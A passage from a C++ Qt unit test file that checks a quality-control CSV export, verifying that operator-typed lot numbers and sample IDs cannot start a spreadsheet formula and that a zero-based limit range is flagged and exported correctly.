    QTest::newRow("CR") << "\r=1" << QByteArray("\"'\r=1\"");
    // Only the first character decides, so a sign further on changes nothing.
    QTest::newRow("formula sign inside") << "L1=2" << QByteArray("L1=2");
    QTest::newRow("empty") << "" << QByteArray();
}

// A lot number or sample ID typed by an operator or sent by a peer never
// starts a formula; the program's own numbers stay as they are.
void TestQcData::csvOperatorTextsStartNoFormula()
{
    QFETCH(QString, typed);
    QFETCH(QByteArray, written);
    QVector<int> hidden;
    for (int p = 1; p < PARA_COUNT; ++p)
        hidden << p;
    setShown(hidden);
    QcLjInfo file = controlledLjFile(3);
    file.LotNo = typed;
    file.SampleId = typed;
    QVector<ResultItemInfo> rows(STORED_RESULT_COUNT);
    for (int p = 0; p < rows.size(); ++p)
        rows[p].ParaIndex = p;
    // The middle of -1.00 and 3.00 is 1.00 and half the width 2.00. The negative result set next
    // has to be written without an apostrophe, as it is a number of the program's own.
    rows[0].Range = QStringLiteral("-1.00-3.00");
    rows[0].Result = QStringLiteral("-0.50");
    QcLjResultInfo run;
    run.OperateDate = daysAgo(0);
    QVERIFY(exportLjQcCsv(file, {run}, {rows}));

    QFile csv(exportedFile());
    QVERIFY(csv.open(QIODevice::ReadOnly));
    const QByteArray bytes = csv.readAll();
    // The file line runs from the end of the header line to its CR CR LF.
    const int start = bytes.indexOf('\r') + 1;
    // CR CR LF occurs once at the line structure's level, at the end of the file line. Searching
    // for it also steps over a CR inside the typed text.
    const int end = bytes.indexOf("\r\r\n");
    // Formatted through the settings, so the check does not depend on a particular date format.
    const QByteArray expiry = m_db->settings()->dateText(file.ExpDate).toLatin1();
    QCOMPARE(bytes.mid(start, end - start), "3," + written + ",Mid," + expiry + ",Whole Blood," + written);
    // Skips the three bytes of the line end. What follows starts with the column names, so target,
    // limit and run are parts 1 to 3.
    const QList<QByteArray> lines = bytes.mid(end + 3).split('\r');
    QCOMPARE(lines.at(1), QByteArray("Target,/,/,1.00"));
    QCOMPARE(lines.at(2), QByteArray("Limit,/,/,2.00"));
    QVERIFY(lines.at(3).endsWith(",-0.50"));
}

void TestQcData::limitOfZeroIsALimit()
{
    // A target equal to its limit gives a range from 0, flagged and exported.
    setShown({});
    QcLjInfo file = controlledLjFile(1);
    // 140 ± 140 runs from 0 to 280. The lower end of 0 must not be mistaken for a missing range;
    // the value of 300 set below is above it.
    file.TargetVec[PARA_HGB] = 140;
    file.LimitVec[PARA_HGB] = 140;
    const int id = addFile(file);
    SampleParameter para = makeRunValues(5.0);
    para.Values[PARA_HGB] = 300;
    QVERIFY(addRun(id, daysAgo(0), para) > 0);
    // No setCurrentFileNo() is needed, since the first file stored is already the current one.
    QVERIFY(m_hub->reloadCurrentResults());
    const QVector<ResultItemInfo> items = m_hub->ljResultItems(0);
    QCOMPARE(items.at(PARA_HGB).Range, QStringLiteral("0-280"));
    QCOMPARE(items.at(PARA_HGB).Flag, QStringLiteral("H"));

    QcLjInfo info;
    SampleResultData result;
    QVERIFY(
        exportLjQcCsv(m_hub->currentLjInfo(), m_hub->ljResults, {m_hub->ljPrintRows(info, result, 0, OPERATE_EXPORT)}));
    QFile csv(exportedFile());
    QVERIFY(csv.open(QIODevice::ReadOnly));
    const QList<QByteArray> lines = csv.readAll().split('\r');
    // Every parameter is shown here, so after the three leading fields the position equals the
    // parameter number.
    const int hgbField = 3 + int(PARA_HGB);
    // The export gets back from "0-280" what was entered: middle 140 and half width 140.
    QCOMPARE(lines.at(4).split(',').at(hgbField), QByteArray("140"));
    QCOMPARE(lines.at(5).split(',').at(hgbField), QByteArray("140"));
}

// Creates the application object that the pixmaps need. The class is declared in a .cpp, so its
// moc output has to be included after it.
QTEST_MAIN(TestQcData)
#include "tst_qcdata.moc"
